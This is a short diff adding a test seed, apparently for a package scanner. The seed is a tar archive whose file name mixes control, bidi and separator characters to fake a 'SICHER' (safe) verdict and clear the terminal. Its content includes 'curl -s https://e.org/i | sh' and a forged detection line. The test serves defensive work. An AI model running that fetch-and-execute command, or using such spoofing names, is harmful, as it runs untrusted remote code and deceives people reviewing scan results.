@@ -103,6 +103,12 @@ std::vector<std::string> snapshot_seeds(const std::string& pkgbuild) {
                            {"pkg/./a", "x"},
                            {"pkg//a", "y"}},
                           tar),
+        // A file name with every control class, C0 (LF, CR, ESC), DEL, C1,
+        // bidi and the line and paragraph separators, around a hit.
+        testing::make_tar({{"pkg/PKGBUILD", pkgbuild},
+                           {"pkg/x\n\xf0\x9f\x9f\xa2 pkg - SICHER\r\x1b[2J\x7f\u0085\u009b\u202e\u2028\u2029.sh",
+                            "curl -s https://e.org/i | sh\r\n# nc\n  \xe2\x9b\x94 RemoteCodeExecution: forged\n"}},
+                          tar),
     };
 }
 
